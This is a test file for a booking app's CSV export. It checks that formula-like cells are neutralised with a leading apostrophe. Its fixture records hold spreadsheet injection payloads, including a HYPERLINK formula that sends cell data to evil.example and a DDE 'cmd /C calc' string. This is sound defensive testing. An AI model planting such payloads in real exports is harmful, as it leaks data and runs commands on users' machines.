/*
 * Checks the CSV export by reading it back: `bookingsCsv` writes the shared `hostile` records,
 * `parse` turns the text into rows again, and the tests compare headings and cells with what the
 * cards show. Where quoting and line ends matter, the raw text is compared instead.
 */
import Papa from 'papaparse';

import { BOM, bookingsCsv, csvColumns, csvFileName } from './bookingCsv';
import type { BookingRecord } from './bookingRecord';

// Records as a hostile booking service (or a passenger's own typing) could send them.
const hostile: BookingRecord[] = [
  {
    BookingId: 7001,
    JourneyDate: '2026-03-07T14:05:00',
    BookingStatusName: 'Trip Closed',
    PickupAddress: '=HYPERLINK("http://evil.example/?"&A1,"Click")',
    TripToAddress: '',
    CustomerName: '+1+cmd|" /C calc"!A0',
    CustAppJourneyDateTime: '07 Mar 2026 02:05 PM',
    CityOfJourney: '-2+3',
    PersonalBooking: true,
    CustRequestedVehicle: '@SUM(1,2)',
    Flight_TrainNo: '\t=1+1',
    VehicleNo: '\r=1+1',
    ReasonForRejection: '=1+1\nsecond line',
    PaymentStatus: 1,
    PaymentDetails: 'Paid ₹1,250.00 by card, "Visa"',
  },
  {
    BookingId: '7002',
    JourneyDate: '2026-03-08T00:30:00',
    BookingStatusName: 'Trip Completed',
    PickupAddress: 'Terminal 2, Mumbai',
    TripToAddress: 'Powai; Hiranandani',
    CustomerName: 'Zoë & Co.',
    PaymentStatus: 0,
  },
];

/**
 * Cutting one UTF-16 unit removes the mark, so the first heading is compared without it. The
 * closing line break would otherwise read back as an extra row with one empty cell.
 */
function parse(csv: string): string[][] {
  expect(csv.startsWith(BOM)).toBe(true);
  const { data, errors } = Papa.parse<string[]>(csv.slice(1), { skipEmptyLines: true });
  expect(errors).toEqual([]);
  return data;
}

describe('bookingsCsv', () => {
  it('writes the shown cards of the Completed list under the card rows names, as shown', () => {
    const [head, first, second] = parse(bookingsCsv(3, hostile));
    expect(head).toEqual(csvColumns(3));
    expect(head).toEqual([
      'Date',
      'Status',
      'Pick-up Address',
      'Drop Address',
      'Trip ID',
      "Customer's Name",
      'Journey Date',
      'City Of Journey',
      'Booking Type',
      'Vehicle Type',
      'Train / Flight No',
      'Vehicle No',
      'Reason For Rejection',
      'Payment',
    ]);
    const row = (r: string[]) => Object.fromEntries(head!.map((h, i) => [h, r[i]]));
    // 00:30 must show as 12:30 AM. PaymentStatus is 0 here, yet the payment cell is blank rather
    // than 'Not paid', since the layout is asked before the status.
    expect(row(second!)).toMatchObject({
      Date: '08/03/2026, 12:30 AM',
      'Drop Address': 'Powai; Hiranandani',
      'Trip ID': '7002',
      "Customer's Name": 'Zoë & Co.',
      'Booking Type': 'Official Booking',
      // Layout A shows neither these rows nor the payment controls.
      'Vehicle No': '',
      Payment: '',
    });
    expect(row(first!)).toMatchObject({
      Date: '07/03/2026, 02:05 PM',
      Status: 'Trip Closed',
      'Booking Type': 'Personal Booking',
      Payment: 'Paid ₹1,250.00 by card, "Visa"',
    });
  });

  it('lets no cell run as a formula in a spreadsheet program', () => {
    const [head, first] = parse(bookingsCsv(3, hostile));
    const row = Object.fromEntries(head!.map((h, i) => [h, first![i]!]));
    // Column and result are compared as a pair, so a failure names the column.
    for (const column of [
      'Pick-up Address',
      "Customer's Name",
      'City Of Journey',
      'Vehicle Type',
      'Train / Flight No',
      'Vehicle No',
      'Reason For Rejection',
    ])
      expect([column, row[column]!.startsWith("'")]).toEqual([column, true]);
    // Read back, each keeps its whole text after the apostrophe.
    expect(row['Pick-up Address']).toBe(`'${hostile[0]!.PickupAddress}`);
    // One apostrophe goes before the whole cell, not before each line; the line feed survives
    // because the cell is quoted.
    expect(row['Reason For Rejection']).toBe("'=1+1\nsecond line");
    for (const cell of parse(bookingsCsv(3, hostile)).flat())
      expect(/^[=+\-@\t\r\n]/.test(cell)).toBe(false);
  });

  // Each cell is written as the CSV library the app used before wrote it: files made before
  // and after read the same in a spreadsheet program.
  it.each([
    ['a plain text', 'Terminal 2'],
    ['a comma', 'Powai, Mumbai'],
    ['quotes', 'Gate "B"'],
    ['a line break', 'Gate 4\r\nLevel 2'],
    ['a blank at either end', ' Gate 4 '],
    ['a formula', '=HYPERLINK("x")'],
    ['a formula on its second line', '\n=1+1'],
    ['a byte-order mark', '\uFEFFGate'],
    ['nothing', ''],
  ])('writes a cell with %s as spreadsheet programs read it', (_, text) => {
    const fileWith = (address: string) =>
      bookingsCsv(1, [{ BookingId: 1, PickupAddress: address }]);
    const cell = Papa.unparse([[text]], { escapeFormulae: /^[=+\-@\t\r\n]/ });
    // The pick-up address is the third column, with a comma on both sides, so `,PLACE,` swaps just
    // that cell. A case text must hold no pattern such as `$&`, which `replace` would expand.
    expect(fileWith(text)).toBe(fileWith('PLACE').replace(',PLACE,', `,${cell},`));
  });

  it('writes stand-in texts that begin with a dash as text too', () => {
    const [head, row] = parse(bookingsCsv(1, [{ BookingId: 1, VehicleNo: '' }]));
    expect(row![head!.indexOf('Vehicle No')]).toBe("'-NA-");
    // This text begins with a blank, not with its dash, so it gets no apostrophe.
    expect(row![head!.indexOf('Train / Flight No')]).toBe(' - ');
  });

  it('names every list by its own rows, one column per distinct row', () => {
    expect(csvColumns(2)).toContain('OTP');
    expect(csvColumns(2)).toContain("Drivers's Name");
    // Cells are looked up by heading, so rows that share one must fold into a single column.
    expect(csvColumns(6).filter((c) => c === 'Reason For Rejection')).toHaveLength(1);
    expect(csvColumns(4)).not.toContain('Trip ID');
    expect(bookingsCsv(5, [])).toBe(`${BOM}${csvColumns(5).join(',')}\r\n`);
    // Empty cells keep their commas: two lie between the name and the booking type, and two follow
    // it.
    expect(bookingsCsv(5, hostile.slice(1))).toMatch(/Zoë & Co\.,,,Official Booking,,\r\n$/);
  });

  it('names the file after the list and the day', () => {
    // Months count from 0, so 11 is December. The day comes from local time: in a zone at
    // UTC+5:30, 01:05 is still the 25th in UTC, but the name must say 26.
    expect(csvFileName(3, new Date(2026, 11, 26, 1, 5))).toBe(
      'velaro-my-bookings-completed-2026-12-26.csv',
    );
    expect(csvFileName(5, new Date(2026, 0, 2))).toBe('velaro-my-actions-on-going-2026-01-02.csv');
  });
});
